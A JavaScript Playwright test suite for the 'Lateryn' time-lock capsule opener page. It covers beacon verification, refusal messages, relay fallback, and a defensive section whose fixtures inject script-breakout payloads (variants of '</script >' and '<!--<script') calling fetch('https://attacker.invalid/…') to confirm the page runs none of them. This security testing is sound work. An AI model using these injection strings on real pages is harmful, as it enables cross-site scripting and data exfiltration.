// The opener page in a real browser (Debian's chromium): it opens capsules
// locked to quicknet round 1000 with the round's genuine signature, refuses
// what it must with the texts a person reads, and touches the network only to
// fetch a beacon (every request is intercepted; nothing leaves the machine).
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { mkdtemp, readFile, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";
import { pathToFileURL } from "node:url";
import { chromium } from "playwright-core";
import { fillOpenerPage } from "./fill-template.mjs";
import { BEACON_1000, BEACON_12040883, loadFixtures } from "./fixtures.mjs";
import { QUICKNET } from "./quicknet.mjs";

const TEMPLATE = process.env.LATERYN_OPENER_TEMPLATE;
const CHROMIUM = process.env.LATERYN_CHROMIUM ?? "/usr/bin/chromium";
// The lateryn tool, when given: hostile capsules are then packed by it, as a user packs them.
const CLI = process.env.LATERYN_CLI;
const CHAIN = QUICKNET.hash;
const PRIMARY = `https://api.drand.sh/${CHAIN}/public/1000`;
const SECONDARY = `https://drand.cloudflare.com/${CHAIN}/public/1000`;
const ARWEAVE_GRAPHQL = "https://arweave.net/graphql";
const ARWEAVE_TX = "Xq2m9F-eFHi5tVmE0HkKc7nZsPq0aL1oWbYdC3uJ4rA";

const TEXTS = {
  selfTestOk: "Self-test OK — crypto primitives verified",
  wrongPassword: "Incorrect password or corrupted capsule (AES-GCM authentication failed).",
  tooEarly: "The time secret does not exist yet — the open date has not been reached by the drand network.",
  forged: "Beacon verification failed — the signature is invalid. Do not trust this beacon.",
  timeLock:
    "The time lock did not open — the beacon's signature is genuine, but this capsule's time-lock data " +
    "does not open with it (damaged, or locked to another round or chain). Your password was not checked.",
};

let work, browser, fixtures, fixtureDir;
const openTimesMs = [];

before(async () => {
  assert.ok(TEMPLATE, "LATERYN_OPENER_TEMPLATE must name the built opener template");
  work = await mkdtemp(join(tmpdir(), "lateryn-opener-"));
  ({ dir: fixtureDir, cases: fixtures } = await loadFixtures(work, TEMPLATE));
  // Each launch runs on a fresh temporary profile (user data dir) of its own.
  browser = await chromium.launch({
    executablePath: CHROMIUM,
    headless: true,
    args: [
      "--headless",
      "--no-sandbox",
      "--disable-gpu",
      "--disable-background-networking",
      "--disable-component-update",
      "--disable-sync",
      "--no-first-run",
    ],
  });
});

after(async () => {
  await browser?.close();
  if (work) await rm(work, { recursive: true, force: true });
  if (openTimesMs.length)
    console.log(`# opener: time to open a capsule in chromium (click to result): ${openTimesMs.join(", ")} ms`);
});

const json = (body, status = 200) => ({
  status,
  contentType: "application/json",
  headers: { "Access-Control-Allow-Origin": "*" },
  body: typeof body === "string" ? body : JSON.stringify(body),
});

/**
 * Opens a fixture page. `network` maps URLs to fulfil functions; every other
 * request beyond the page itself is aborted and reported in `stray`.
 */
async function openPage(pagePath, { network = {}, clock = null, onPage = null, onLoad = null } = {}) {
  // A context per page: a fixed clock or routes never leak into the next test.
  const context = await browser.newContext({ acceptDownloads: true });
  const page = await context.newPage();
  page.on("close", () => context.close().catch(() => {}));
  const seen = { beacon: [], stray: [] };
  if (clock) await page.clock.setFixedTime(clock);
  onPage?.(page);
  await page.route("**/*", async (route) => {
    const request = route.request();
    const url = request.url();
    if (url.startsWith("file:") || url.startsWith("blob:") || url.startsWith("data:")) return route.continue();
    if (request.method() === "OPTIONS")
      return route.fulfill({
        status: 204,
        headers: {
          "Access-Control-Allow-Origin": "*",
          "Access-Control-Allow-Methods": "GET, POST",
          "Access-Control-Allow-Headers": "Content-Type",
        },
      });
    if (network[url]) {
      seen.beacon.push(`${request.method()} ${url}`);
      return route.fulfill(network[url](request));
    }
    seen.stray.push(url);
    return route.abort();
  });
  page.on("request", (r) => {
    const url = r.url();
    const local = url.startsWith("file:") || url.startsWith("blob:") || url.startsWith("data:");
    if (!local && !network[url] && !seen.stray.includes(url)) seen.stray.push(url);
  });
  await page.goto(pathToFileURL(pagePath).href);
  await onLoad?.(page);
  await page.waitForFunction(() => {
    const el = document.getElementById("self-test-indicator");
    return el && !el.classList.contains("running");
  }, null, { timeout: 60000 });
  return { page, seen };
}

const text = (page, id) => page.locator(`#${id}`).innerText();
const visible = (page, id) => page.locator(`#${id}`).isVisible();

async function pasteBeacon(page, beacon) {
  if (!(await visible(page, "manual-beacon-section"))) await page.click("#toggle-manual-beacon");
  await page.fill("#manual-beacon-input", JSON.stringify(beacon));
  await page.click("#use-manual-beacon-btn");
}

/** Types the password, presses Open and waits for the result or the error. */
async function openWith(page, password) {
  await page.fill("#password-input", password);
  const started = Date.now();
  await page.click("#open-btn");
  await page.waitForSelector("#open-result:not(.hidden), #open-error:not(.hidden)", { timeout: 60000 });
  const elapsed = Date.now() - started;
  if (await visible(page, "open-result")) openTimesMs.push(elapsed);
  assert.equal(await page.locator("#open-btn").innerText(), "Open capsule");
  assert.equal(await page.locator("#open-btn").isEnabled(), true);
}

describe("opening", () => {
  test("a pasted beacon and the right password show the text payload", async () => {
    const fx = fixtures.text;
    const { page, seen } = await openPage(fx.page);
    assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
    assert.match(await page.locator("#self-test-indicator").getAttribute("class"), /\bpass\b/);
    assert.equal(await page.title(), "Test <text> — Lateryn Decryptor");
    const csp = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    assert.match(csp, /; connect-src https:\/\/api\.drand\.sh https:\/\/drand\.cloudflare\.com https:\/\/arweave\.net;/);
    assert.equal(await text(page, "cap-round"), "1000");
    assert.equal(await text(page, "cap-open-date"), "2023-08-23 15:59:24 UTC");
    assert.equal(await text(page, "cap-name"), "🔒 encrypted (revealed on open)");
    assert.equal(await text(page, "time-status"), "Open date has passed (2023-08-23T15:59:24Z). Beacon should be available.");
    assert.equal(await visible(page, "open-section"), false);

    await pasteBeacon(page, BEACON_1000);
    assert.equal(await text(page, "beacon-status"), "Manual beacon accepted (round 1000). It will be BLS-verified before use.");
    await openWith(page, fx.password);
    assert.equal(await visible(page, "open-error"), false);
    const shown = await page.locator("#open-result-body pre").innerText();
    assert.equal(Buffer.from(shown).toString("hex"), fx.payloadHex);
    assert.equal(await text(page, "cap-name"), fx.name);
    assert.equal(await text(page, "cap-mime"), "text/plain");
    assert.equal(await text(page, "cap-created"), "2024-05-06 07:08:09 UTC");
    assert.deepEqual(seen, { beacon: [], stray: [] });
    await page.close();
  });

  test("an image payload is shown as an image", async () => {
    const fx = fixtures.image;
    const { page, seen } = await openPage(fx.page);
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    const img = page.locator("#open-result-body img");
    assert.equal(await img.getAttribute("alt"), fx.name);
    assert.match(await img.getAttribute("src"), /^blob:/);
    await page.waitForFunction(() => document.querySelector("#open-result-body img").complete);
    assert.deepEqual(
      await img.evaluate((el) => [el.naturalWidth, el.naturalHeight]),
      [4, 3],
    );
    assert.equal(await text(page, "cap-mime"), "image/png");
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("a binary payload is offered as a download under its name", async () => {
    const fx = fixtures.binary;
    const { page, seen } = await openPage(fx.page);
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    const link = page.locator("#open-result-body a");
    assert.equal(await link.innerText(), `Download ${fx.name}`);
    const [download] = await Promise.all([page.waitForEvent("download"), link.click()]);
    assert.equal(download.suggestedFilename(), fx.name);
    assert.equal((await readFile(await download.path())).toString("hex"), fx.payloadHex);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("the embedded beacon opens the capsule without any network", async () => {
    const fx = fixtures.embedded;
    const { page, seen } = await openPage(fx.page);
    assert.equal(await visible(page, "embedded-beacon-section"), true);
    await page.click("#use-embedded-beacon-btn");
    assert.equal(await text(page, "beacon-status"), "Embedded beacon loaded (round 1000). It will be BLS-verified before use.");
    await openWith(page, fx.password);
    assert.equal(Buffer.from(await page.locator("#open-result-body pre").innerText()).toString("hex"), fx.payloadHex);
    assert.deepEqual(seen, { beacon: [], stray: [] });
    await page.close();
  });
});

describe("opening capsule text in unusual spellings", () => {
  test("upper-case hex and escapes inside the hex strings read as the plain text does", async () => {
    const fx = fixtures.text;
    const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
    capsule.payload.ciphertext = capsule.payload.ciphertext.toUpperCase();
    capsule.salt = capsule.salt.toUpperCase();
    const escape = (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, "0")}`;
    // Escapes at the start, in the middle and at the end of the long hex strings.
    const spell = (hex) => escape(hex[0]) + hex.slice(1, 9) + escape(hex[9]) + escape(hex[10]) + hex.slice(11, -1) + escape(hex.at(-1));
    let capsuleText = JSON.stringify(capsule, null, 2);
    for (const hex of [capsule.payload.ciphertext, capsule.metaEnc.ct]) capsuleText = capsuleText.replace(`"${hex}"`, `"${spell(hex)}"`);
    assert.notEqual(capsuleText.indexOf("\\u00"), -1);
    const { page, seen } = await openPage(await pageFor("spelled", capsuleText));
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(Buffer.from(await page.locator("#open-result-body pre").innerText()).toString("hex"), fx.payloadHex);
    assert.equal(await text(page, "cap-name"), fx.name);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });
});

describe("refusals", () => {
  test("a wrong password, another round's beacon and a forged signature each read their own text", async () => {
    const fx = fixtures.text;
    const { page, seen } = await openPage(fx.page);
    assert.equal(await visible(page, "embedded-beacon-section"), false);

    await pasteBeacon(page, BEACON_1000);
    await page.fill("#password-input", "");
    await page.click("#open-btn");
    assert.equal(await text(page, "open-error"), "Enter the password.");

    await openWith(page, `${fx.password}x`);
    assert.equal(await text(page, "open-error"), TEXTS.wrongPassword);
    assert.equal(await visible(page, "open-result"), false);

    await pasteBeacon(page, BEACON_12040883);
    await openWith(page, fx.password);
    const otherRound = await text(page, "open-error");
    assert.ok(otherRound.startsWith("Decryption failed: "), otherRound);
    assert.ok(otherRound.includes("no beacon could unlock the capsule (anyOf)"), otherRound);
    assert.ok(otherRound.includes("drand-quicknet"), otherRound);
    assert.ok(otherRound.includes("Manual beacon is for round 12040883, but capsule expects round 1000"), otherRound);

    await pasteBeacon(page, { round: 1000, signature: BEACON_12040883.signature });
    await openWith(page, fx.password);
    assert.equal(await text(page, "open-error"), TEXTS.forged);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("pasted text that is not a beacon is refused before opening", async () => {
    const { page } = await openPage(fixtures.text.page);
    await page.click("#toggle-manual-beacon");
    await page.click("#use-manual-beacon-btn");
    assert.equal(await text(page, "manual-beacon-error"), "Paste the beacon JSON first.");
    await page.fill("#manual-beacon-input", '{"round":"1000","signature":"ab"}');
    await page.click("#use-manual-beacon-btn");
    assert.equal(
      await text(page, "manual-beacon-error"),
      "Invalid beacon JSON: Invalid beacon format: expected {round, signature, randomness}",
    );
    assert.equal(await visible(page, "open-section"), false);
    await page.close();
  });

  test("a clock that runs behind: only a verified beacon of the round overrules it", async () => {
    const fx = fixtures.text;
    // 30 minutes before round 1000 (2023-08-23T15:59:24Z) by the local clock.
    const { page, seen } = await openPage(fx.page, { clock: new Date("2023-08-23T15:29:24Z") });
    assert.equal(
      await text(page, "time-status"),
      "The time secret does not exist yet — the drand network has not yet published round 1000. " +
        "Opens in approximately 1 day (2023-08-23T15:59:24Z).",
    );
    assert.match(await page.locator("#time-status").getAttribute("class"), /\bfuture\b/);
    assert.equal(await visible(page, "fetch-beacon-btn"), false);
    assert.equal(await visible(page, "manual-beacon-section"), false);
    await page.click("#toggle-manual-beacon");
    assert.equal(await visible(page, "manual-beacon-section"), true);

    // No verified beacon of round 1000: another round's, or a forged one.
    for (const beacon of [BEACON_12040883, { round: 1000, signature: BEACON_12040883.signature }]) {
      await pasteBeacon(page, beacon);
      await openWith(page, fx.password);
      assert.equal(await text(page, "open-error"), TEXTS.tooEarly);
      assert.match(await page.locator("#time-status").getAttribute("class"), /\bfuture\b/);
    }

    // The round's genuine signature proves it was published: the clock no longer blocks.
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(await visible(page, "open-error"), false);
    assert.equal(Buffer.from(await page.locator("#open-result-body pre").innerText()).toString("hex"), fx.payloadHex);
    assert.equal(
      await text(page, "time-status"),
      "Round 1000 has been published: its beacon's signature verifies, " +
        "although this computer's clock reads a time before 2023-08-23T15:59:24Z.",
    );
    assert.match(await page.locator("#time-status").getAttribute("class"), /\bpast\b/);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("a time lock that does not open with the verified beacon is not called a wrong password", async () => {
    const fx = fixtures.text;
    // The lock still names round 1000, but its tlock text was sealed to the 2036 round.
    const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
    const future = JSON.parse(await readFile(join(fixtureDir, "future.capsule.json"), "utf8"));
    capsule.unlock.beacons[0].tl = future.unlock.beacons[0].tl;
    const { page, seen } = await openPage(await pageFor("foreign-tl", JSON.stringify(capsule, null, 2)));
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(await text(page, "open-error"), TEXTS.timeLock);
    // The right password, the wrong one: the same answer, as the password is never reached.
    await openWith(page, `${fx.password}x`);
    assert.equal(await text(page, "open-error"), TEXTS.timeLock);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("a capsule locked to 2036 waits, by the real clock, and refuses a past round's beacon", async () => {
    const fx = fixtures.future;
    const daysLeft = () => Math.ceil((Date.parse(fx.unlockAt) - Date.now()) / 86400000);
    const before = daysLeft();
    const { page, seen } = await openPage(fx.page);
    const after = daysLeft();
    assert.equal(await text(page, "cap-open-date"), fx.unlockAt.replace("T", " ").replace(/(\.\d+)?Z$/, " UTC"));
    assert.equal(await text(page, "cap-round"), String(fx.round));
    const status = await text(page, "time-status");
    // The day count is taken when the page starts, between the two readings.
    const expected = (n) =>
      `The time secret does not exist yet — the drand network has not yet published round ${fx.round}. ` +
      `Opens in approximately ${n} ${n === 1 ? "day" : "days"} (${fx.unlockAt}).`;
    assert.ok([before, after].map(expected).includes(status), status);
    assert.match(await page.locator("#time-status").getAttribute("class"), /\bfuture\b/);
    assert.equal(await visible(page, "fetch-beacon-btn"), false);
    assert.equal(await visible(page, "manual-beacon-section"), false);
    assert.equal(await visible(page, "embedded-beacon-section"), false);

    // A genuine beacon of an earlier round cannot stand in for the future one.
    await pasteBeacon(page, BEACON_1000);
    await openWith(page, fx.password);
    assert.equal(await text(page, "open-error"), TEXTS.tooEarly);
    assert.equal(await visible(page, "open-result"), false);
    assert.deepEqual(seen, { beacon: [], stray: [] });
    await page.close();
  });

  test("a capsule that fails validation turns the page into the fatal error", async () => {
    const source = await readFile(fixtures.text.page, "utf8");
    const block = /<script type="application\/json" id="lateryn-capsule">([\s\S]*?)<\/script>/.exec(source)[1];
    // Too little work, and more work than an opener should ever be asked for.
    const cases = [
      [{ m: 65535 }, "argon2id kdfParams below minimum work factor — refusing"],
      [{ t: 4294967295 }, "argon2id kdfParams above maximum work factor — refusing"],
      [{ m: 8388608 }, "argon2id kdfParams above maximum work factor — refusing"],
    ];
    for (const [params, refusal] of cases) {
      const capsule = JSON.parse(block);
      Object.assign(capsule.alg.kdfParams, params);
      const weakened = join(work, "weakened.html");
      await writeFile(weakened, fillOpenerPage(await readFile(TEMPLATE, "utf8"), JSON.stringify(capsule, null, 2)));
      const context = await browser.newContext();
      const page = await context.newPage();
      await page.goto(pathToFileURL(weakened).href);
      await page.waitForSelector(".fatal");
      assert.equal(await page.locator(".fatal h2").innerText(), "Fatal error");
      assert.equal(await page.locator(".fatal p").innerText(), `Failed to parse capsule: capsule: ${refusal}`);
      await context.close();
    }
  });
});

describe("fetching the beacon", () => {
  const BEACON_BODY = { ...BEACON_1000, round: 1000 };

  test("the secondary relay answers when the primary one fails", async () => {
    const fx = fixtures.text;
    const { page, seen } = await openPage(fx.page, {
      network: {
        [PRIMARY]: () => json({ error: "down" }, 503),
        [SECONDARY]: () => json(BEACON_BODY),
      },
    });
    await page.click("#fetch-beacon-btn");
    await page.waitForSelector("#beacon-status:not(.hidden)");
    assert.equal(await text(page, "beacon-status"), "Beacon obtained from live drand API (round 1000, BLS-verified before use).");
    assert.equal(await page.locator("#fetch-beacon-btn").innerText(), "Re-fetch beacon");
    await openWith(page, fx.password);
    assert.equal(Buffer.from(await page.locator("#open-result-body pre").innerText()).toString("hex"), fx.payloadHex);
    assert.deepEqual(seen, { beacon: [`GET ${PRIMARY}`, `GET ${SECONDARY}`], stray: [] });
    await page.close();
  });

  test("the Arweave mirror answers when both relays fail", async () => {
    const fx = fixtures.text;
    let query = null;
    const { page, seen } = await openPage(fx.page, {
      network: {
        [PRIMARY]: () => json("", 500),
        [SECONDARY]: () => json("", 404),
        [ARWEAVE_GRAPHQL]: (request) => {
          query = request.postDataJSON().query;
          return json({ data: { transactions: { edges: [{ node: { id: ARWEAVE_TX } }] } } });
        },
        [`https://arweave.net/${ARWEAVE_TX}`]: () => json(BEACON_BODY),
      },
    });
    await page.click("#fetch-beacon-btn");
    await page.waitForSelector("#beacon-status:not(.hidden)");
    assert.equal(await text(page, "beacon-status"), "Beacon obtained from Arweave mirror (round 1000, BLS-verified before use).");
    assert.match(query, /App-Name/);
    assert.match(query, /"Lateryn"/);
    assert.match(query, /Open-Round/);
    assert.match(query, /"1000"/);
    await openWith(page, fx.password);
    assert.equal(await visible(page, "open-result"), true);
    assert.deepEqual(seen.beacon, [`GET ${PRIMARY}`, `GET ${SECONDARY}`, `POST ${ARWEAVE_GRAPHQL}`, `GET https://arweave.net/${ARWEAVE_TX}`]);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });

  test("when every source fails the page asks for a manual paste", async () => {
    const { page, seen } = await openPage(fixtures.text.page, {
      network: {
        [PRIMARY]: () => json("", 500),
        [SECONDARY]: () => json("", 500),
        [ARWEAVE_GRAPHQL]: () => json({ data: { transactions: { edges: [] } } }),
      },
    });
    await page.click("#fetch-beacon-btn");
    await page.waitForSelector("#beacon-status:not(.hidden)");
    assert.equal(
      await text(page, "beacon-status"),
      "Could not fetch beacon: Could not fetch beacon for round 1000 from live API or Arweave mirror. Use manual paste.",
    );
    assert.match(await page.locator("#beacon-status").getAttribute("class"), /\berror\b/);
    assert.equal(await page.locator("#fetch-beacon-btn").innerText(), "Retry fetch");
    assert.equal(await visible(page, "open-section"), false);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });
});

/** A stored entry of a ZIP archive, found by walking its local headers. */
function zipEntry(zip, wanted) {
  for (let at = 0; zip.readUInt32LE(at) === 0x04034b50; ) {
    const size = zip.readUInt32LE(at + 18);
    const nameEnd = at + 30 + zip.readUInt16LE(at + 26);
    const data = nameEnd + zip.readUInt16LE(at + 28);
    if (zip.toString("utf8", at + 30, nameEnd) === wanted) return zip.subarray(data, data + size);
    at = data + size;
  }
  throw new Error(`no ${wanted} in the archive`);
}

/** The opener page of a capsule text: packed by the lateryn tool when there is one, else filled here. */
async function pageFor(name, capsuleText) {
  const page = join(work, `${name}.html`);
  if (CLI) {
    const capsule = join(work, `${name}.json`);
    const container = join(work, `${name}.zorb`);
    await writeFile(capsule, capsuleText);
    execFileSync(CLI, ["pack", capsule, container]);
    await writeFile(page, zipEntry(await readFile(container), "OPEN-ME.html"));
  } else {
    await writeFile(page, fillOpenerPage(await readFile(TEMPLATE, "utf8"), capsuleText));
  }
  return page;
}

describe("hostile capsule text", () => {
  // What the injected script would do: leave a mark and call out.
  const mark = (n) => `window.__injected=(window.__injected||[]).concat(${n});fetch('https://attacker.invalid/${n}')`;
  // Each way a string could end the capsule's script block, or make the
  // parser run past its end, in a member that neither the capsule digest
  // nor the creator signature covers: anyone passing the capsule on can add it.
  const VARIANTS = [
    ["</script >", (n) => `</script ><script>${mark(n)}</script >`],
    ["</script/>", (n) => `</script/><script>${mark(n)}</script/>`],
    ["</script and a line break", (n) => `</script\n><script>${mark(n)}</script\n>`],
    ["<!--<script", (n) => `<!--<script></script ><script>${mark(n)}</script ><!--<script>`],
  ];

  for (const [index, [what, note]] of VARIANTS.entries()) {
    test(`${what} in a storage entry: the page opens the capsule and runs nothing else`, async () => {
      const fx = fixtures.text;
      const capsule = JSON.parse(await readFile(join(fixtureDir, "text.capsule.json"), "utf8"));
      capsule.storage = [{ type: "arweave", ref: "ar://x", note: note(index + 1) }];
      const injected = () => page.evaluate(() => window.__injected);
      let page;
      const { seen } = await openPage(await pageFor(`hostile-${index + 1}`, JSON.stringify(capsule, null, 2)), {
        onLoad: async (p) => {
          page = p;
          assert.equal(await injected(), undefined);
        },
      });
      assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
      // The template's three script elements and nothing else; the capsule block reads back whole.
      assert.equal(await page.locator("script").count(), 3);
      const block = await page.locator("#lateryn-capsule").textContent();
      assert.deepEqual(JSON.parse(block), capsule);
      assert.equal(await text(page, "cap-round"), "1000");

      await pasteBeacon(page, BEACON_1000);
      await openWith(page, fx.password);
      assert.equal(Buffer.from(await page.locator("#open-result-body pre").innerText()).toString("hex"), fx.payloadHex);
      assert.equal(await injected(), undefined);
      assert.deepEqual(seen, { beacon: [], stray: [] });
      await page.close();
    });
  }

  test("an inline script that is not the page's own is refused by the page's policy", async () => {
    const fx = fixtures.text;
    const source = await readFile(fx.page, "utf8");
    const tampered = join(work, "tampered.html");
    await writeFile(tampered, source.replace("</body>", `<script>${mark(9)}</script>\n</body>`));
    const refusals = [];
    const { page, seen } = await openPage(tampered, {
      onPage: (p) => p.on("console", (m) => m.text().includes("Content Security Policy") && refusals.push(m.text())),
    });
    // The page's own script ran; the added one did not.
    assert.equal(await text(page, "self-test-indicator"), TEXTS.selfTestOk);
    assert.equal(await page.evaluate(() => window.__injected), undefined);
    assert.equal(refusals.length, 1, refusals.join("\n"));
    assert.match(refusals[0], /inline script/);
    assert.deepEqual(seen.stray, []);
    await page.close();
  });
});
